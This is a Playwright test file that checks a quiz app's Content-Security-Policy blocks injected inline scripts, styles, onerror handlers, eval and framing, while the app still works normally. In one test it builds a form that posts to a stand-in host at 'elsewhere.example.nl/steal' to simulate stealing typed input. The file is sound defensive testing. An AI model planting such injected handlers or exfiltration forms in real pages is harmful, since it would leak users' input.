// The page's Content-Security-Policy: code that gets into the page cannot run; the app itself can.
import type { Page } from '@playwright/test';
import { DEMO, QUESTIONS } from '../backoffice/src/index';
import { expect, test } from './fixtures';
import { expectHome, signIn } from './support/steps';

interface Violation {
  directive: string;
  blocked: string;
  /** The host's header policy (which names the report sink) or the page's own meta element. */
  policy: 'header' | 'meta';
}

/** Every report of the policy, from before the app's first line on. */
async function recordViolations(page: Page): Promise<() => Promise<Violation[]>> {
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string; policy: string }[] = [];
    Object.defineProperty(window, '__violations', { value: seen });
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push({
        directive: event.effectiveDirective,
        blocked: event.blockedURI,
        policy: event.originalPolicy.includes('report-uri') ? 'header' : 'meta',
      }),
    );
  });
  return () => page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);
}

test('an inline script added by page code does not run, while the app signs in and plays a question', async ({
  page,
  openApp,
  backoffice,
}) => {
  const violations = await recordViolations(page);
  await openApp();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain(`connect-src 'self' ${backoffice.url} ${backoffice.url.replace('http:', 'ws:')}`);
  expect(policy).toMatch(/script-src 'self';/);
  // the policy comes before anything it governs, and the page has no inline script of its own
  const html = await (await page.request.get(page.url())).text();
  const beforePolicy = html.slice(0, html.indexOf('http-equiv="Content-Security-Policy"'));
  expect(beforePolicy).not.toMatch(/<(script|link|style)\b/i);
  expect(html).not.toMatch(/<script\b(?![^>]*\bsrc=)[^>]*>/i);

  const ran = await page.evaluate(async () => {
    const flag = window as unknown as { injected?: boolean };
    const script = document.createElement('script');
    script.textContent = 'window.injected = true';
    document.head.append(script);
    // the page's own style element is allowed by its hash; another one is not
    const style = document.createElement('style');
    style.textContent = 'body { outline: 1px solid red }';
    document.head.append(style);
    const handler = document.createElement('img');
    handler.setAttribute('onerror', 'window.injected = true');
    handler.src = 'data:,not an image';
    document.body.append(handler);
    await new Promise((done) => handler.addEventListener('error', done));
    let evaluated = true;
    try {
      (0, eval)('1');
    } catch {
      evaluated = false;
    }
    // a form put into the page cannot send what is typed into it anywhere (sent into a frame of
    // its own, so the page itself does not wait for a navigation that never comes)
    const target = document.createElement('iframe');
    target.name = 'elsewhere';
    document.body.append(target);
    const form = document.createElement('form');
    form.action = 'https://elsewhere.example.nl/steal';
    form.method = 'post';
    form.target = 'elsewhere';
    document.body.append(form);
    form.requestSubmit();
    return { injected: flag.injected === true, evaluated };
  });
  expect(ran).toEqual({ injected: false, evaluated: false });
  // frame-src: the frame may not go elsewhere either
  const refused = [
    'form-action',
    'frame-src',
    'script-src',
    'script-src-attr',
    'script-src-elem',
    'style-src-elem',
  ];
  // the page's own policy and the host's header, which says the same, both refuse each
  await expect.poll(violations).toHaveLength(2 * refused.length);
  for (const policy of ['header', 'meta']) {
    const directives = (await violations()).filter((v) => v.policy === policy).map((v) => v.directive);
    expect(directives.sort(), policy).toEqual(refused);
  }
  // the header's refusals reach the back office's report sink
  await expect
    .poll(() => backoffice.log.cspReports.map((report) => report.directive).sort())
    .toEqual(refused);
  expect(backoffice.log.cspReports[0].documentUrl).toBe(page.url());

  // the app itself runs under the same policy: sign-in, the game connection, a question with its picture
  await signIn(page, DEMO.ownedCode);
  await expectHome(page);
  await expect.poll(() => backoffice.show.connectedPlayers().length).toBe(1);
  backoffice.show.nextQuestion();
  backoffice.show.question(0);
  const first = QUESTIONS[0];
  const picture = page.locator('.question-card__image img');
  await expect(picture).toHaveAttribute('src', /questions\/kleuren\.png$/);
  await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
  await expect(page.locator('.question-card__answers.is-running')).toBeVisible({ timeout: 5000 });
  const answer = first.answers[0];
  await page.getByRole('button', { name: answer.name, exact: true }).tap();
  await expect.poll(() => backoffice.log.answers.map((a) => a.answerId)).toEqual([answer.id]);
  // nothing of the app was refused
  expect(await violations()).toHaveLength(2 * refused.length);
  expect(backoffice.log.cspReports).toHaveLength(refused.length);
});

test('no other page can frame the app: the host says so, and the refusal is reported', async ({
  page,
  appUrl,
  backoffice,
}) => {
  await page.setContent(`<iframe src="${appUrl}" title="app"></iframe>`);
  await expect
    .poll(() => backoffice.log.cspReports.map((report) => report.directive))
    .toEqual(['frame-ancestors']);
  await expect(page.frameLocator('iframe').getByRole('textbox')).toHaveCount(0);
});
